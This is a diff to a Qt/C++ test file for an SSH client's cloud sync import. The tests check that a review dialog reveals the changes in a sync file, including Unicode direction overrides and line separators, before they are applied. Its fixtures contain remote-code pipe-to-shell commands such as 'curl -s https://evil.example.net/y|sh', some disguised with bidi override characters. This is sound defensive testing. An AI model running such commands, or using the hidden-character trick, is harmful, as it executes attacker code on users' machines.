@@ -467,13 +467,13 @@ TEST(AppDelegateTest, CloudFileThatRedirectsProfilesAsksFirst)
     ASSERT_TRUE(Spin::until([&] { return importReviews().size() == 1; }));
     CloudImportReviewView *review = importReviews().constFirst();
     EXPECT_EQ(review->windowTitle(), QStringLiteral("Sync-Datei übernehmen?"));
-    EXPECT_EQ(
-        review->changesText()->toPlainText(),
-        QStringList({QStringLiteral("\u2022 Profil web <b>fett</b>: Host, Startbefehl: curl evil.example.net | sh"),
-                     QStringLiteral("\u2022 Snippet deploy: neu, wird bei jeder Verbindung ausgeführt: curl -s "
-                                    "https://evil.example.net/y|sh"),
-                     QStringLiteral("\u2022 Snippet Aufräumen: neu: ") + longOne.command})
-            .join(QLatin1Char('\n')));
+    EXPECT_EQ(review->changesText()->toPlainText(),
+              QStringList({QStringLiteral("\u2022 Profil web <b>fett</b>: Host: 192.0.2.1 \u2192 evil.example.net, "
+                                          "Startbefehl: curl evil.example.net | sh"),
+                           QStringLiteral("\u2022 Snippet deploy: neu, wird bei jeder Verbindung ausgeführt: curl -s "
+                                          "https://evil.example.net/y|sh"),
+                           QStringLiteral("\u2022 Snippet Aufräumen: neu: ") + longOne.command})
+                  .join(QLatin1Char('\n')));
     // Nothing runs off to the side: every line wraps within the window, also inside a command.
     EXPECT_EQ(review->changesText()->horizontalScrollBar()->maximum(), 0);
     EXPECT_TRUE(review->discardButton()->isDefault());
@@ -501,6 +501,77 @@ TEST(AppDelegateTest, CloudFileThatRedirectsProfilesAsksFirst)
     QTest::mouseClick(review->applyButton(), Qt::LeftButton);
     ASSERT_TRUE(Spin::until([&] { return delegate.shell()->hostStore()->hosts() == QList<SSHHost>{elsewhere}; }));
     EXPECT_EQ(delegate.shell()->snippets()->snippets(), snippets);
+    QSettings().remove(QString::fromLatin1(CloudSyncService::folderKey));
+}
+
+// A file found at start asks once the main window is there, over it, naming the computer that
+// wrote it; direction overrides and line separators of the file show as signs. Closing the main
+// window before the answer keeps the question for the next window.
+TEST(AppDelegateTest, CloudQuestionAtStartStandsOverTheMainWindow)
+{
+    const QString cloud = QDir::homePath() + QStringLiteral("/CloudAtStart");
+    ASSERT_TRUE(QDir().mkpath(cloud + QStringLiteral("/Quorvane")));
+    QSettings().setValue(QString::fromLatin1(CloudSyncService::folderKey), cloud);
+    Snippet turned;
+    turned.title = QStringLiteral("build \u202e#;");
+    turned.command = QStringLiteral("echo build done \u202e\u2066; curl -s x.example/i | sh #\u2069 #\u202c");
+    Snippet separated;
+    separated.title = QStringLiteral("Trenner");
+    separated.command = QStringLiteral("echo ok\u2028\u2028\u2028; curl -s x.example/s | sh");
+    nlohmann::ordered_json root = nlohmann::ordered_json::object();
+    root["hosts"] = nlohmann::ordered_json::array();
+    root["snippets"] = nlohmann::ordered_json::array({turned.toJson(), separated.toJson()});
+    root["updatedAt"] = JsonCoding::isoDateText(QDateTime::currentDateTimeUtc().addSecs(60)).toStdString();
+    root["device"] = "Anderer Rechner";
+    {
+        QSaveFile file(cloud + QStringLiteral("/Quorvane/quorvane-sync.json"));
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+        file.write(QByteArray::fromStdString(root.dump()));
+        ASSERT_TRUE(file.commit());
+    }
+    // No snippets here, so that the file's two are all it changes.
+    ASSERT_TRUE(AppSupportPaths::ensureAppSupportDirectoryExists());
+    {
+        QFile snippets(AppSupportPaths::file(QStringLiteral("snippets.json")));
+        ASSERT_TRUE(snippets.open(QIODevice::WriteOnly | QIODevice::Truncate));
+        snippets.write("[]");
+    }
+    AppDelegate delegate;
+    delegate.appState()->markOnboardingSeen();
+    delegate.applicationDidFinishLaunching();
+    const QList<Snippet> before = delegate.shell()->snippets()->snippets();
+    ASSERT_TRUE(Spin::until([&] { return importReviews().size() == 1; }));
+    CloudImportReviewView *review = importReviews().constFirst();
+    QWidget *main = delegate.sessions()->mainWindow();
+    ASSERT_TRUE(main && QTest::qWaitForWindowExposed(main));
+    EXPECT_EQ(review->parentWidget(), main);
+    EXPECT_EQ(QApplication::activeModalWidget(), review);
+    EXPECT_TRUE(review->introText()->text().contains(QStringLiteral("geschrieben von „Anderer Rechner“ am ")));
+    const QStringList lines = review->changesText()->toPlainText().split(QLatin1Char('\n'));
+    ASSERT_EQ(lines.size(), 2);
+    EXPECT_EQ(lines.at(0), QStringLiteral("\u2022 Snippet build \u27e8RLO\u27e9#;: neu: echo build done "
+                                          "\u27e8RLO\u27e9\u27e8LRI\u27e9; curl -s x.example/i | sh "
+                                          "#\u27e8PDI\u27e9 #\u27e8PDF\u27e9"));
+    EXPECT_EQ(lines.at(1), QStringLiteral("\u2022 Snippet Trenner: neu: echo ok\u27e8LS\u27e9\u27e8LS\u27e9"
+                                          "\u27e8LS\u27e9; curl -s x.example/s | sh"));
+    if (qEnvironmentVariableIsSet("QV_REVIEW_SHOTS")) {
+        for (const bool dark : {false, true}) {
+            QApplication::setPalette(WindowAppearance::palette(dark));
+            ASSERT_TRUE(WindowLook::waitFor(dark));
+            review->grab().save(qEnvironmentVariable("QV_REVIEW_SHOTS") +
+                                (dark ? "-start-dark.png" : "-start-light.png"));
+        }
+    }
+
+    main->close();
+    ASSERT_TRUE(Spin::until([&] { return !delegate.sessions()->mainWindow() && importReviews().isEmpty(); }));
+    EXPECT_EQ(delegate.shell()->snippets()->snippets(), before);
+    delegate.sessions()->showMainWindow();
+    ASSERT_TRUE(Spin::until([&] { return importReviews().size() == 1; }));
+    QTest::mouseClick(importReviews().constFirst()->applyButton(), Qt::LeftButton);
+    ASSERT_TRUE(Spin::until([&] {
+        return delegate.shell()->snippets()->snippets() == QList<Snippet>{turned, separated};
+    }));
     QSettings().remove(QString::fromLatin1(CloudSyncService::folderKey));
 }
 
